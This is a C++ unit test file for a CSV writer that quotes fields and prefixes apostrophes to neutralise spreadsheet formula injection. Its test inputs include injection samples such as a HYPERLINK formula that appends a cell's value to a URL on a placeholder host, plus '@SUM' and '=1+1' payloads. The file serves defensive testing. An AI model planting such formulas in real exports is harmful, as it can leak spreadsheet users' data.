/*
 * Checks history::CsvField and CsvWriter: a field is quoted only when it holds a comma, quote, CR,
 * LF, semicolon or tab, and inner quotes are doubled. Text a spreadsheet could take for a formula
 * gets a leading apostrophe, both at the field's start and after each separator inside it, and a
 * guarded field is always quoted. Columns of kind kNumber keep plain signed decimals as they are;
 * anything else there is handled as text. ReadCsvLine parses a written line back so the last tests
 * can compare field by field.
 */
#include "history/Csv.h"

#include <gtest/gtest.h>

#include <sstream>
#include <string>
#include <vector>

#include "history/HistoryTesting.h"

namespace {

using history_testing::U8;

TEST(CsvTest, FieldsAreQuotedOnlyWhenTheyMustBe) {
    const struct {
        std::string in;
        std::string out;
    } cases[] = {
        {"", ""},
        {"plain 1.5", "plain 1.5"},
        {"a,b", "\"a,b\""},
        {"say \"hi\"", "\"say \"\"hi\"\"\""},
        {"\"", "\"\"\"\""},
        {"line\r\nbreak", "\"line\r\nbreak\""},
        {"lf\nonly", "\"lf\nonly\""},
        {U8(u8"面膜，补水"), U8(u8"面膜，补水")}, // a full-width comma is no separator
        {"lone\rcr", "\"lone\rcr\""},
        {"a;b", "\"a;b\""},
        {"a\tb", "\"a\tb\""},
    };
    for (const auto& c : cases) {
        EXPECT_EQ(history::CsvField(c.in), c.out) << c.in;
    }
}

// In kText even "-5" is guarded; "\t=1" gains two apostrophes because the tab is both a start to
// guard and a separator after which "=1" begins a new part. "1,5" in a number column is only
// quoted, since it starts with a digit.
TEST(CsvTest, FormulasAreWrittenAsTextAndNumbersStayNumbers) {
    using history::CsvKind;
    const struct {
        std::string in;
        CsvKind kind;
        std::string out;
    } cases[] = {
        {"=1+1", CsvKind::kText, "\"'=1+1\""},
        {"+1", CsvKind::kText, "\"'+1\""},
        {"-1+1", CsvKind::kText, "\"'-1+1\""},
        {"@SUM(1)", CsvKind::kText, "\"'@SUM(1)\""},
        {"\t=1", CsvKind::kText, "\"'\t'=1\""},
        {"\r=1", CsvKind::kText, "\"'\r'=1\""},
        {"=a,b", CsvKind::kText, "\"'=a,b\""},
        {"=HYPERLINK(\"http://x/?\"&B2,\"x\")", CsvKind::kText, "\"'=HYPERLINK(\"\"http://x/?\"\"&B2,\"\"x\"\")\""},
        {U8(u8"面膜"), CsvKind::kText, U8(u8"面膜")},
        {"a=1", CsvKind::kText, "a=1"},
        {"-5", CsvKind::kText, "\"'-5\""},
        {"-5", CsvKind::kNumber, "-5"},
        {"9.90", CsvKind::kNumber, "9.90"},
        {"-0.5", CsvKind::kNumber, "-0.5"},
        {"120", CsvKind::kNumber, "120"},
        {"", CsvKind::kNumber, ""},
        // Anything else in a number column is text.
        {"+1", CsvKind::kNumber, "\"'+1\""},
        {"-1+1", CsvKind::kNumber, "\"'-1+1\""},
        {"-", CsvKind::kNumber, "\"'-\""},
        {"-5.", CsvKind::kNumber, "\"'-5.\""},
        {"=1", CsvKind::kNumber, "\"'=1\""},
        {"1,5", CsvKind::kNumber, "\"1,5\""},
    };
    for (const auto& c : cases) {
        EXPECT_EQ(history::CsvField(c.in, c.kind), c.out) << c.in;
    }
}

// Importers split on ; or TAB (other locales' separators), and without quotes on , and line
// breaks too: each part that starts a cell there is guarded as a field's start is.
TEST(CsvTest, EveryPartAnImporterMaySplitOffIsGuardedLikeAFieldStart) {
    // In this table a part is guarded when its first character is one of = + - @ or tab; "a;b=1",
    // "a; =1" and a part opening with a quote are left alone.
    const struct {
        const char* in;
        const char* out;
    } cases[] = {
        {"a;=1+1", "\"a;'=1+1\""},
        {"a\t@SUM(1)", "\"a\t'@SUM(1)\""},
        {"a,+1", "\"a,'+1\""},
        {"a\n-1+1", "\"a\n'-1+1\""},
        {"a\r\n=1", "\"a\r\n'=1\""},
        {"a;\t=1", "\"a;'\t'=1\""},
        {"=1;=2", "\"'=1;'=2\""},
        {"a;;=1", "\"a;;'=1\""},
        {"a;b=1", "\"a;b=1\""},
        {"a; =1", "\"a; =1\""},
        {"a=;1", "\"a=;1\""},
        {"x;\"=1\"", "\"x;\"\"=1\"\"\""},
    };
    for (const auto& c : cases) {
        EXPECT_EQ(history::CsvField(c.in), c.out) << c.in;
    }
    // A number column's plain number holds no separator; anything else there is text.
    EXPECT_EQ(history::CsvField("1;=2", history::CsvKind::kNumber), "\"1;'=2\"");
}

// Splits one CSV line (CR LF ended) back into its fields as a spreadsheet reads them.
std::vector<std::string> ReadCsvLine(const std::string& line) {
    // Starts with one empty field, so a line holding just CR LF reads as a single empty field.
    std::vector<std::string> fields(1);
    bool quoted = false;
    for (std::size_t i = 0; i < line.size(); ++i) {
        const char c = line[i];
        if (quoted) {
            // Inside quotes a doubled quote is one literal quote; a single one closes the quoting.
            if (c == '"' && i + 1 < line.size() && line[i + 1] == '"') {
                fields.back() += '"';
                ++i;
            } else if (c == '"') {
                quoted = false;
            } else {
                fields.back() += c;
            }
        } else if (c == '"') {
            quoted = true;
        } else if (c == ',') {
            fields.emplace_back();
        } else if (c == '\r' && line.compare(i, 2, "\r\n") == 0 && i + 2 == line.size()) {
            return fields;
        } else {
            fields.back() += c;
        }
    }
    ADD_FAILURE() << "line not ended by CR LF";
    return fields;
}

TEST(CsvTest, HostileLineReadsBackAsTextFieldForField) {
    const std::vector<std::string> row = {
        "=HYPERLINK(\"http://x/?\"&B2,\"领取\")", "-5", "@SUM(1)", "\r=1", "面膜;=补水", "-2"};
    std::ostringstream out;
    // Kinds are given for columns a and b only; column f's "-2" comes back as "'-2", so columns
    // past the kinds list are text.
    history::CsvWriter csv(out, {"a", "b", "c", "d", "e", "f"}, {history::CsvKind::kText, history::CsvKind::kNumber});
    // The header is written at construction; its length marks where the data line starts.
    const std::size_t headerEnd = out.str().size();
    csv.Row(row);
    const std::vector<std::string> back = ReadCsvLine(out.str().substr(headerEnd));
    const std::vector<std::string> expected = {
        U8(u8"'=HYPERLINK(\"http://x/?\"&B2,\"领取\")"), "-5", "'@SUM(1)", "'\r'=1", U8(u8"面膜;'=补水"), "'-2"};
    EXPECT_EQ(back, expected);
}

TEST(CsvTest, FileIsUtf8WithBomOneHeaderAndCrLfLines) {
    std::ostringstream out;
    history::CsvWriter csv(out, {"标题", "结果"});
    csv.Row({"面膜,\"补水\"", "申请成功"});
    csv.Row({"两行\r\n标题", ""});
    EXPECT_TRUE(csv.Good());
    // Expected bytes: the UTF-8 byte order mark, the header, then each row ended by CR LF; the
    // empty last field leaves a trailing comma before the line end.
    EXPECT_EQ(out.str(), "\xEF\xBB\xBF" + U8(u8"标题,结果\r\n\"面膜,\"\"补水\"\"\",申请成功\r\n\"两行\r\n标题\",\r\n"));
}

} // namespace
